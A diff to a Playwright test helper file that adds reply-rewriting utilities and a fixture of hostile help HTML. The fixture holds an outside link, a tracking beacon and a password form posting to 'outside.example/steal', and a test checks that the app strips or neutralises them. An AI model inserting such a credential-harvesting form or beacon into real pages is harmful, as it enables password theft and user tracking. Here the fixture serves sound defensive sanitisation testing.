@@ -1,4 +1,4 @@
-import { expect, type Page } from "@playwright/test";
+import { expect, type Locator, type Page } from "@playwright/test";
 
 /** An entry of the main menu by its title. */
 export const menuEntry = (page: Page, title: string) =>
@@ -21,4 +21,74 @@ export async function openedOutside(page: Page, press: () => Promise<void>): Pro
   const outside = page.context().waitForEvent("page");
   await press();
   return (await outside).url();
+}
+
+/**
+ * The library's reply to `operation` rewritten on its way to the app: `rewrite` gets the JSON
+ * text of the reply's result (sent as base64) and gives the one the app sees.
+ */
+export async function procReplyRewritten(
+  page: Page,
+  operation: string,
+  rewrite: (json: string) => string,
+): Promise<void> {
+  await page.route("**/*", async (route) => {
+    const request = route.request();
+    if (request.method() !== "POST" || !request.postData()?.includes(operation))
+      return route.fallback();
+    const response = await route.fetch();
+    const body = (await response.text()).replace(/>([A-Za-z0-9+/=]{40,})</, (_all, b64: string) => {
+      const json = rewrite(Buffer.from(b64, "base64").toString("utf8"));
+      return `>${Buffer.from(json, "utf8").toString("base64")}<`;
+    });
+    await route.fulfill({ response, body });
+  });
+}
+
+/** The dashboard procedure's display step names `url` instead of the server's own dashboard. */
+export const dashboardAt = (page: Page, url: string) =>
+  procReplyRewritten(page, "ProcStartMob", (json) =>
+    json.replace(/"url":"[^"]*\/dashboards\/sales[^"]*"/, `"url":${JSON.stringify(url)}`),
+  );
+
+/** Server HTML with a link to another host, an app-install link, a beacon image and a form. */
+export const hostileHelp = (installLink: string) =>
+  "<p>Help: <a href='https://outside.example/help'>read more</a> " +
+  `<a href='${installLink}'>add the app</a></p>` +
+  "<img src='https://outside.example/beacon.gif?u=demo'>" +
+  "<form action='https://outside.example/steal' method='post'>" +
+  "<input name='password' type='password'><button>Sign in</button></form>";
+
+/** An install link of the demo's warehouse app, through the app's own page. */
+export const installLinkOf = (origin: string) =>
+  `${origin}/?link=${encodeURIComponent(
+    `https://apps.torvane-mirkan.example/mirkan?appLink=${origin}/apps/warehouse.json`,
+  )}`;
+
+/**
+ * The hostile help shown in `help` keeps to itself: its outside link opens outside, its install
+ * link goes nowhere, its beacon never loads and its form is gone; the app stays where it was.
+ */
+export async function expectHelpKeptInApp(page: Page, help: Locator, stays: Locator) {
+  let beacons = 0;
+  await page.route("https://outside.example/beacon.gif*", (route) => {
+    beacons += 1;
+    return route.fulfill({ contentType: "image/gif", body: "" });
+  });
+  await expect(help.getByRole("link", { name: "read more" })).toBeVisible();
+  const address = page.url();
+  expect(
+    await openedOutside(page, () => help.getByRole("link", { name: "read more" }).click()),
+  ).toBe("https://outside.example/help");
+  const pages = page.context().pages().length;
+  await help.getByRole("link", { name: "add the app" }).click();
+  // A reload of the app, or the definition's download, would have come by now.
+  await page.waitForTimeout(1_000);
+  expect(page.url()).toBe(address);
+  await expect(stays).toBeVisible();
+  expect(page.context().pages()).toHaveLength(pages);
+  await expect(help.locator("form, input, button")).toHaveCount(0);
+  await expect(help.locator("img")).toHaveCount(1);
+  await expect(help.locator("img")).not.toHaveAttribute("src", /.+/);
+  expect(beacons).toBe(0);
 }
